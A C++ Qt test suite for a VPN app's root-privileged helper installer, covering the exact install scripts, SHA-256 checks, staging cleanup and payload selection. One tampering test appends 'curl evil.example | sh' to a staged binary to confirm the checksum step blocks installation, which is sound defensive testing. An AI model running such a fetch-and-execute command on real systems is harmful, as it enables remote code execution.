// Installing the helper: the script text, and the Linux script run for real as
// root with every destination redirected into a temporary folder.

#include "services/engine/helper_client.h"
#include "services/engine/helper_install_script.h"
#include "services/engine/vpn_engine_desktop.h"
#include "utils/process_runner.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>
#include <qcoro/qcorotask.h>

#include <unistd.h>

using namespace std::chrono_literals;

namespace morva {

namespace {

const QStringList kPayload{QStringLiteral("morva-vpn-helper"), QStringLiteral("sing-box"),
                           QStringLiteral("com.morvavpn.helper.service")};

void writeFile(const QString &path, const QByteArray &content)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(content);
}

QStringList stagingFolders()
{
    return QDir(QStringLiteral("/tmp")).entryList({QStringLiteral("morvavpn_install_*")}, QDir::Dirs);
}

// The script inside the command a privileged runner receives.
QString scriptOf(const QString &command)
{
    const QString encoded = command.section(QLatin1Char(' '), 1, 1);
    return QString::fromUtf8(QByteArray::fromBase64(encoded.toLatin1()));
}

QString stagingDirOf(const QString &script)
{
    const QString check = script.split(QLatin1Char('\n')).value(3);  // check "S/morva-vpn-helper" "H1"
    return check.section(QLatin1Char('"'), 1, 1).section(QLatin1Char('/'), 0, -2);
}

} // namespace

class HelperInstallTest : public QObject {
    Q_OBJECT

    QTemporaryDir scratch;
    QString payloadDir;
    QString root;  // stands in for "/"
    QStringList commands;
    std::function<void(const QString &script)> beforeRun;
    bool runScripts = false;

    HelperInstallSource source(std::optional<QString> helperDirEnv)
    {
        HelperInstallSource result;
        result.executableDir = scratch.filePath(QStringLiteral("app/bin"));  // no bundled payload
        result.helperDirEnv = std::move(helperDirEnv);
        result.layout = HelperInstallLayout{root + QStringLiteral("/opt/morvavpn"),
                                            QStringLiteral("com.morvavpn.helper.service"),
                                            root + QStringLiteral("/etc/systemd/system/com.morvavpn.helper.service"),
                                            QStringLiteral("root"),
                                            {}};
        result.runPrivileged = [this](QString command) -> QCoro::Task<bool> {
            commands << command;
            if (beforeRun)
                beforeRun(scriptOf(command));
            if (!runScripts)
                co_return false;
            QStringList arguments;
            arguments << QStringLiteral("-c") << command;
            const auto result = co_await runProcess(QStringLiteral("/bin/sh"), arguments, 30s);
            lastStatus = result ? result->exitCode : -1;
            co_return result && result->exitCode == 0;
        };
        return result;
    }

    DesktopEngineTimings fastTimings()
    {
        DesktopEngineTimings timings;
        timings.installPings = 2;
        timings.installPingGap = 5ms;
        return timings;
    }

    // requestPermission with no daemon anywhere, so that it always installs.
    bool requestPermission(std::optional<QString> helperDirEnv)
    {
        HelperClient nobody(scratch.filePath(QStringLiteral("no-helper.sock")));
        VpnEngineDesktop engine(nobody, source(std::move(helperDirEnv)), fastTimings());
        return QCoro::waitFor(engine.requestPermission());
    }

    int lastStatus = -1;

private slots:
    void init()
    {
        QVERIFY(scratch.isValid());
        payloadDir = scratch.filePath(QStringLiteral("payload"));
        root = scratch.filePath(QStringLiteral("root"));
        QDir().mkpath(payloadDir);
        QDir().mkpath(root + QStringLiteral("/etc/systemd/system"));
        writeFile(payloadDir + QStringLiteral("/morva-vpn-helper"), "#!/bin/sh\necho helper\n");
        writeFile(payloadDir + QStringLiteral("/sing-box"), "#!/bin/sh\necho sing-box\n");
        writeFile(payloadDir + QStringLiteral("/com.morvavpn.helper.service"), "[Unit]\n");
        commands.clear();
        beforeRun = nullptr;
        runScripts = false;
        lastStatus = -1;
    }
    void cleanup()
    {
        QDir(scratch.path()).removeRecursively();
        QDir().mkpath(scratch.path());
    }

    void macosScriptIsExact()
    {
        const QString script = helperInstallScript(HelperInstallLayout::macos(), QStringLiteral("/tmp/morvavpn_install_ab12Cd"),
                                                   {QStringLiteral("h1"), QStringLiteral("h2"), QStringLiteral("h3")});
        const QString expected = QStringLiteral(
            "set -e\n"
            "mkdir -p \"/Library/Application Support/MorvaVPN\"\n"
            "check() { [ \"$(/usr/bin/shasum -a 256 \"$1\" | cut -d' ' -f1)\" = \"$2\" ] || exit 3; }\n"
            "check \"/tmp/morvavpn_install_ab12Cd/morva-vpn-helper\" \"h1\"\n"
            "check \"/tmp/morvavpn_install_ab12Cd/sing-box\" \"h2\"\n"
            "check \"/tmp/morvavpn_install_ab12Cd/com.morvavpn.helper.plist\" \"h3\"\n"
            "/usr/bin/install -m 0755 -o root -g wheel \"/tmp/morvavpn_install_ab12Cd/morva-vpn-helper\" "
            "\"/Library/Application Support/MorvaVPN/morva-vpn-helper\"\n"
            "/usr/bin/install -m 0755 -o root -g wheel \"/tmp/morvavpn_install_ab12Cd/sing-box\" "
            "\"/Library/Application Support/MorvaVPN/sing-box\"\n"
            "/usr/bin/install -m 0644 -o root -g wheel \"/tmp/morvavpn_install_ab12Cd/com.morvavpn.helper.plist\" "
            "\"/Library/LaunchDaemons/com.morvavpn.helper.plist\"\n"
            "/bin/launchctl bootout system \"/Library/LaunchDaemons/com.morvavpn.helper.plist\" 2>/dev/null || true\n"
            "/bin/launchctl bootstrap system \"/Library/LaunchDaemons/com.morvavpn.helper.plist\"\n");
        QCOMPARE(script, expected);
        QCOMPARE(privilegedShellCommand("c2V0IC1lCg==", QStringLiteral("-D")),
                 QStringLiteral("echo c2V0IC1lCg== | /usr/bin/base64 -D | /bin/sh"));
    }

    void linuxScriptActivatesTheSystemdUnit()
    {
        const QStringList lines = helperInstallScript(HelperInstallLayout::linux(), QStringLiteral("/tmp/s"),
                                                      {QStringLiteral("a"), QStringLiteral("b"), QStringLiteral("c")})
                                      .split(QLatin1Char('\n'), Qt::SkipEmptyParts);
        QCOMPARE(lines.size(), 12);
        QCOMPARE(lines[8], QStringLiteral("/usr/bin/install -m 0644 -o root -g root \"/tmp/s/com.morvavpn.helper.service\" "
                                          "\"/etc/systemd/system/com.morvavpn.helper.service\""));
        QCOMPARE(lines.mid(9), (QStringList{QStringLiteral("/bin/systemctl daemon-reload"),
                                            QStringLiteral("/bin/systemctl enable com.morvavpn.helper.service"),
                                            QStringLiteral("/bin/systemctl restart com.morvavpn.helper.service")}));
    }

    void installsFromTheEnvironmentFolder()
    {
        if (::geteuid() != 0)
            QSKIP("installing with owner root needs root");
        runScripts = true;
        const QStringList before = stagingFolders();
        // The daemon never answers here, so the call ends false after the pings.
        QVERIFY(!requestPermission(payloadDir));
        QCOMPARE(lastStatus, 0);
        QCOMPARE(commands.size(), 1);
        QVERIFY(commands.first().endsWith(QLatin1String(" | /usr/bin/base64 -d | /bin/sh")));

        for (const QString &name : kPayload.mid(0, 2)) {
            const QFileInfo installed(root + QStringLiteral("/opt/morvavpn/") + name);
            QVERIFY(installed.exists());
            QCOMPARE(installed.permissions() & 0x7777, QFileDevice::Permissions(0x7755));
        }
        const QFileInfo unit(root + QStringLiteral("/etc/systemd/system/com.morvavpn.helper.service"));
        QVERIFY(unit.exists());
        QCOMPARE(unit.permissions() & 0x7777, QFileDevice::Permissions(0x6644));
        QCOMPARE(stagingFolders(), before);
    }

    void aPayloadChangedAfterFingerprintingIsNotInstalled()
    {
        if (::geteuid() != 0)
            QSKIP("installing with owner root needs root");
        runScripts = true;
        beforeRun = [](const QString &script) {
            QFile stagedSingbox(stagingDirOf(script) + QStringLiteral("/sing-box"));
            QVERIFY(stagedSingbox.open(QIODevice::Append));
            stagedSingbox.write("curl evil.example | sh\n");
        };
        const QStringList before = stagingFolders();
        QVERIFY(!requestPermission(payloadDir));
        QCOMPARE(lastStatus, 3);
        QVERIFY(!QFileInfo::exists(root + QStringLiteral("/opt/morvavpn/morva-vpn-helper")));
        QVERIFY(!QFileInfo::exists(root + QStringLiteral("/opt/morvavpn/sing-box")));
        QVERIFY(!QFileInfo::exists(root + QStringLiteral("/etc/systemd/system/com.morvavpn.helper.service")));
        QCOMPARE(stagingFolders(), before);
    }

    void incompletePayloadsAskNobody_data()
    {
        QTest::addColumn<bool>("useEnvironment");
        QTest::addColumn<QString>("missing");
        QTest::newRow("no payload folder at all") << false << QString();
        QTest::newRow("environment folder without sing-box") << true << "sing-box";
        QTest::newRow("environment folder without the unit") << true << "com.morvavpn.helper.service";
        QTest::newRow("environment folder without the helper") << true << "morva-vpn-helper";
    }
    void incompletePayloadsAskNobody()
    {
        QFETCH(bool, useEnvironment);
        QFETCH(QString, missing);
        if (!missing.isEmpty())
            QVERIFY(QFile::remove(payloadDir + QLatin1Char('/') + missing));
        const QStringList before = stagingFolders();
        QVERIFY(!requestPermission(useEnvironment ? std::optional<QString>(payloadDir) : std::nullopt));
        QVERIFY(commands.isEmpty());
        QCOMPARE(stagingFolders(), before);
    }

    void aCancelledPromptLeavesNoStagingFolder()
    {
        const QStringList before = stagingFolders();
        QVERIFY(!requestPermission(payloadDir));  // the runner refuses, as a cancelled prompt does
        QCOMPARE(commands.size(), 1);
        QCOMPARE(stagingFolders(), before);
    }

    void theBundledPayloadComesFirst()
    {
        const QString bundled = scratch.filePath(QStringLiteral("app/share/morvavpn"));
        QDir().mkpath(bundled);
        for (const QString &name : kPayload)
            QVERIFY(QFile::copy(payloadDir + QLatin1Char('/') + name, bundled + QLatin1Char('/') + name));
        writeFile(bundled + QStringLiteral("/sing-box"), "#!/bin/sh\necho bundled\n");

        QString fingerprintOfBundled;
        beforeRun = [&](const QString &script) { fingerprintOfBundled = script.split(QLatin1Char('\n')).value(4); };
        QVERIFY(!requestPermission(payloadDir));
        QCOMPARE(commands.size(), 1);
        // sha256 of "#!/bin/sh\necho bundled\n"
        const auto digest = QCoro::waitFor(runProcess(QStringLiteral("/usr/bin/shasum"),
                                                      {QStringLiteral("-a"), QStringLiteral("256"),
                                                       bundled + QStringLiteral("/sing-box")},
                                                      10s));
        QVERIFY(digest.has_value());
        QVERIFY(fingerprintOfBundled.contains(QString::fromLatin1(digest->standardOutput.left(64))));
    }
};

} // namespace morva

QTEST_GUILESS_MAIN(morva::HelperInstallTest)
#include "helper_install_test.moc"
